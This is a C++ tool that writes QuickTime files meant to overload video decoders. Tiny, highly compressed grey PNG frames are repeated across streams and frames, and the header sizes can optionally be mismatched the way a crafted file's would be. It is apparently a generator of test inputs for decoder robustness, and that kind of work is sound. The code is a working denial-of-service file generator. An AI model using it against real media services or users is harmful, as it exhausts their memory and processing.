// media_bomb: writes a small QuickTime file whose pictures cost the decoder far more than the
// file's size: grey PNG pictures (each row compresses to almost nothing), the same picture in
// every frame of every stream. The size the container's headers announce may differ from the
// pictures' own, as a crafted file's would.
//
//   media_bomb OUT --picture WxH [--header WxH] [--streams N] [--frames N] [--fps N]
#include <zlib.h>

extern "C" {
#include <libavcodec/avcodec.h>
#include <libavformat/avformat.h>
}

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <vector>

namespace {

void put32(std::string& out, std::uint32_t v) {
    for (int shift = 24; shift >= 0; shift -= 8)
        out += char((v >> shift) & 0xff);
}

void chunk(std::string& out, const char* type, const std::string& data) {
    put32(out, std::uint32_t(data.size()));
    const std::string body = std::string(type, 4) + data;
    out += body;
    put32(out, std::uint32_t(crc32(0, reinterpret_cast<const Bytef*>(body.data()), body.size())));
}

// An 8-bit grey PNG of one flat colour, compressed row by row.
std::string grey_png(int width, int height) {
    std::string ihdr;
    put32(ihdr, std::uint32_t(width));
    put32(ihdr, std::uint32_t(height));
    ihdr += std::string("\x08\x00\x00\x00\x00", 5);

    z_stream z{};
    deflateInit(&z, 9);
    std::string row(std::size_t(width) + 1, char(0x80));
    row[0] = 0; // no filter
    std::string idat;
    std::vector<unsigned char> out(1 << 16);
    for (int y = 0; y <= height; ++y) {
        const bool last = y == height;
        z.next_in = reinterpret_cast<Bytef*>(last ? nullptr : row.data());
        z.avail_in = last ? 0 : uInt(row.size());
        do {
            z.next_out = out.data();
            z.avail_out = uInt(out.size());
            deflate(&z, last ? Z_FINISH : Z_NO_FLUSH);
            idat.append(reinterpret_cast<char*>(out.data()), out.size() - z.avail_out);
        } while (z.avail_out == 0);
    }
    deflateEnd(&z);

    std::string png("\x89PNG\r\n\x1a\n", 8);
    chunk(png, "IHDR", ihdr);
    chunk(png, "IDAT", idat);
    chunk(png, "IEND", {});
    return png;
}

bool parse_size(const char* text, int& w, int& h) {
    return std::sscanf(text, "%dx%d", &w, &h) == 2 && w > 0 && h > 0;
}

} // namespace

int main(int argc, char** argv) {
    if (argc < 2) {
        std::fprintf(stderr, "usage: media_bomb OUT --picture WxH [--header WxH] [--streams N] "
                             "[--frames N] [--fps N]\n");
        return 2;
    }
    const char* out_path = argv[1];
    int pw = 0, ph = 0, hw = 0, hh = 0, streams = 1, frames = 1, fps = 1;
    for (int i = 2; i + 1 < argc; i += 2) {
        const std::string arg = argv[i];
        if (arg == "--picture" && parse_size(argv[i + 1], pw, ph)) {
        } else if (arg == "--header" && parse_size(argv[i + 1], hw, hh)) {
        } else if (arg == "--streams") {
            streams = std::atoi(argv[i + 1]);
        } else if (arg == "--frames") {
            frames = std::atoi(argv[i + 1]);
        } else if (arg == "--fps") {
            fps = std::atoi(argv[i + 1]);
        } else {
            std::fprintf(stderr, "media_bomb: bad argument %s\n", arg.c_str());
            return 2;
        }
    }
    if (pw <= 0 || streams <= 0 || frames <= 0 || fps <= 0) {
        std::fprintf(stderr, "media_bomb: --picture WxH is needed\n");
        return 2;
    }
    if (hw <= 0) {
        hw = pw;
        hh = ph;
    }
    const std::string png = grey_png(pw, ph);

    AVFormatContext* fmt = nullptr;
    if (avformat_alloc_output_context2(&fmt, nullptr, "mov", out_path) < 0)
        return 1;
    for (int s = 0; s < streams; ++s) {
        AVStream* st = avformat_new_stream(fmt, nullptr);
        st->time_base = AVRational{1, fps};
        st->codecpar->codec_type = AVMEDIA_TYPE_VIDEO;
        st->codecpar->codec_id = AV_CODEC_ID_PNG;
        st->codecpar->codec_tag = 0;
        st->codecpar->width = hw;
        st->codecpar->height = hh;
        st->codecpar->format = AV_PIX_FMT_GRAY8;
    }
    if (avio_open(&fmt->pb, out_path, AVIO_FLAG_WRITE) < 0 ||
        avformat_write_header(fmt, nullptr) < 0) {
        std::fprintf(stderr, "media_bomb: cannot write %s\n", out_path);
        return 1;
    }
    AVPacket* pkt = av_packet_alloc();
    for (int f = 0; f < frames; ++f)
        for (int s = 0; s < streams; ++s) {
            av_new_packet(pkt, int(png.size()));
            std::memcpy(pkt->data, png.data(), png.size());
            pkt->stream_index = s;
            pkt->pts = pkt->dts = av_rescale_q(f, AVRational{1, fps}, fmt->streams[s]->time_base);
            pkt->duration = av_rescale_q(1, AVRational{1, fps}, fmt->streams[s]->time_base);
            pkt->flags |= AV_PKT_FLAG_KEY;
            if (av_interleaved_write_frame(fmt, pkt) < 0) {
                std::fprintf(stderr, "media_bomb: cannot write a frame\n");
                return 1;
            }
        }
    av_packet_free(&pkt);
    av_write_trailer(fmt);
    avio_closep(&fmt->pb);
    avformat_free_context(fmt);
    return 0;
}
